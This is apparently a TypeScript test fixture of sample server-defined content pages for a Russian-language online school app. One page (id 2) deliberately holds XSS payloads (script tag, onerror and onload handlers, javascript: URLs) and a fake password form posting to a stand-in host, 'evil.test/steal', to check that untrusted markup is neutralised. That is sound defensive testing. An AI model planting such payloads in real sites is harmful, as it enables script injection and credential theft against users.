/** Server-defined content pages (`getCustomPage`), by id. */
export interface SamplePage {
  id: number;
  title: string;
  text: string;
  image: string;
  hasMedia: boolean;
  mediaSource: Record<string, unknown> | null;
}

export const PAGES: SamplePage[] = [
  {
    id: 1,
    title: 'О нашей <i>школе</i>',
    text:
      '<p style="color: #0f766e">Академия Лорвана — онлайн-школа с уроками, экзаменами и вебинарами.</p>' +
      '<p>Посмотрите короткое видео о том, как устроено обучение:</p>' +
      '<iframe width="560" height="315" src="https://www.youtube.com/embed/aBcDeFgHiJk" allowfullscreen></iframe>' +
      '<ul><li>уроки по уровням;</li><li>экзамены после каждого предмета;</li><li>живые вебинары.</li></ul>',
    image: 'http://localhost:3100/static/page-cover.svg',
    hasMedia: false,
    mediaSource: null,
  },
  {
    // Server markup is not trusted: nothing of this may run in the app.
    id: 2,
    title: 'Заголовок<img src="http://localhost:3100/static/none.png" onerror="window.__pageHacked = \'title\'">',
    text:
      '<p>Текст страницы</p>' +
      '<script>window.__pageHacked = "script"</script>' +
      '<img src="http://localhost:3100/static/none.png" onerror="window.__pageHacked = \'img\'">' +
      '<svg onload="window.__pageHacked = \'svg\'"><circle r="1"></circle></svg>' +
      '<iframe src="javascript:parent.__pageHacked = \'frame\'"></iframe>' +
      '<iframe src="https://evil.test/steal"></iframe>' +
      '<a href="javascript:window.__pageHacked = \'link\'">Ссылка</a>' +
      '<form action="https://evil.test/steal"><input name="password"><button>Войти</button></form>',
    image: '',
    hasMedia: false,
    mediaSource: null,
  },
  {
    id: 7,
    title: 'Рамадан <b>2027</b>',
    text:
      '<p>Благословенный месяц уже близко. Каждый день Рамадана в приложении будет открываться новый урок.</p>' +
      '<p>Присоединяйтесь к марафону знаний и пригласите друзей.</p>',
    image: 'http://localhost:3100/static/panel.svg',
    hasMedia: false,
    mediaSource: null,
  },
  {
    id: 8,
    title: 'Запись вебинара',
    text: '<p>Запись прошедшего вебинара можно посмотреть или послушать здесь.</p>',
    image: 'http://localhost:3100/static/panel.svg',
    hasMedia: true,
    mediaSource: {
      file: [{ url: 'http://localhost:3100/static/lesson-sample.mp4', size: 180, type: 'video/mp4' }],
      audio: 'http://localhost:3100/static/lesson-sample.mp3',
    },
  },
];
